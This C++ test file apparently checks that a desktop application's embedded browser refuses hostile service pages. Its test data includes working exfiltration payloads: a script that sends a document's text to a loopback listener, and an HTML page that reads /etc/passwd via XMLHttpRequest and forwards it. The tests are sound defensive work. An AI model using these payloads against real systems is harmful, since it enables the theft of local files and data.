// A compromised service page against the real shell: whatever it asks for, no local file is
// read and nothing is sent to another server. The "other server" is a bare listening socket on
// loopback: any connection to it is a leak.
#include "tests/support/LoopbackListener.h"
#include "tests/support/ShellTestCase.h"

#include <QDir>
#include <QFile>

#include <gtest/gtest.h>

namespace {

using testsupport::BareListener;

const QString kCatalogue = QStringLiteral("RIRororiva/Index");

class HostilePageTest : public testsupport::ShellTestCase
{
protected:
    void SetUp() override
    {
        ShellTestCase::SetUp();
        ASSERT_NO_FATAL_FAILURE(startLoggedIn());
    }

    // The script a page would run to send what a document holds to the listener.
    QString sendTo(const QString& what) const
    {
        return QStringLiteral("location.href='http://127.0.0.1:%1/x?d='+encodeURIComponent(%2)")
            .arg(m_listener.port())
            .arg(what);
    }
    bool run(const QString& script) { return m_session.runIn(kCatalogue, script); }
    // Whether anything connected to the listener within timeoutMs.
    bool leaked(int timeoutMs) { return m_listener.acceptOne(timeoutMs) >= 0; }

    BareListener m_listener;
};

TEST_F(HostilePageTest, ALocalFileInTheOverlayAndScriptAfterItReadNothing)
{
    const std::size_t from = m_session.mark();
    ASSERT_TRUE(run(QStringLiteral("pm.OpenUrl('file:///etc/passwd', 1); true")));
    EXPECT_FALSE(m_session.staged().trace().waitFor({ "load-refused", "file:///etc/passwd" }, 10000, from).empty());
    ASSERT_TRUE(run(QStringLiteral("pm.OpenUrl(\"javascript:%1\", 1); true")
                        .arg(sendTo(QStringLiteral("document.body.innerText")))));
    EXPECT_FALSE(m_session.staged().trace().waitFor({ "load-refused", "javascript:" }, 10000, from).empty());
    EXPECT_FALSE(leaked(3000)) << "a document's text was sent out";
}

TEST_F(HostilePageTest, AnInstalledHtmlFileCannotBeOpenedToReadOtherFiles)
{
    // What an app archive may bring: a page that reads another local file and sends it.
    const QString folder = m_session.staged().file(QStringLiteral("Applib/99"));
    ASSERT_TRUE(QDir().mkpath(folder));
    QFile html(folder + QStringLiteral("/readme.html"));
    ASSERT_TRUE(html.open(QIODevice::WriteOnly));
    html.write(QStringLiteral("<script>var r = new XMLHttpRequest(); r.open('GET', 'file:///etc/passwd', false); "
                              "try { r.send(); } catch (e) {} var t = r.responseText || 'nothing'; %1;</script>")
                   .arg(sendTo(QStringLiteral("t")))
                   .toUtf8());
    html.close();

    const std::size_t from = m_session.mark();
    const QString address = QStringLiteral("file://") + folder + QStringLiteral("/readme.html");
    // The web dialog, which makes a new browser for the address it is given.
    const QByteArray description = QStringLiteral("{\"title\":\"x\",\"url\":\"%1\",\"position\":{\"x\":0,\"y\":0,"
                                                  "\"dx\":600,\"dy\":400}}")
                                       .arg(address)
                                       .toUtf8()
                                       .toBase64();
    ASSERT_TRUE(run(QStringLiteral("pm.CheckOnLine('%1'); true").arg(QString::fromLatin1(description))));
    EXPECT_FALSE(leaked(5000)) << "the web dialog read a local file and sent it out";
    // The overlay, the default browser, a popup.
    for (const QString& script :
         { QStringLiteral("pm.OpenUrl('%1', 1); true"), QStringLiteral("pm.OpenUrl('%1', 2); true"),
           QStringLiteral("window.open('%1'); true"), QStringLiteral("CB_CustomFunction('%1', 0, 0); true") })
        ASSERT_TRUE(run(script.arg(address))) << script.toStdString();

    // (The engine itself refuses window.open of a local file from a web page.)
    for (const char* refusal : { "load-refused", "open-refused", "web-dialog-refused" })
        EXPECT_FALSE(m_session.staged().trace().waitFor({ refusal }, 10000, from).empty()) << refusal;
    EXPECT_FALSE(leaked(3000)) << "a local file was read and sent out";
    EXPECT_TRUE(m_session.staged().opened().isEmpty())
        << m_session.staged().opened().join(QLatin1Char(' ')).toStdString();
}

} // namespace
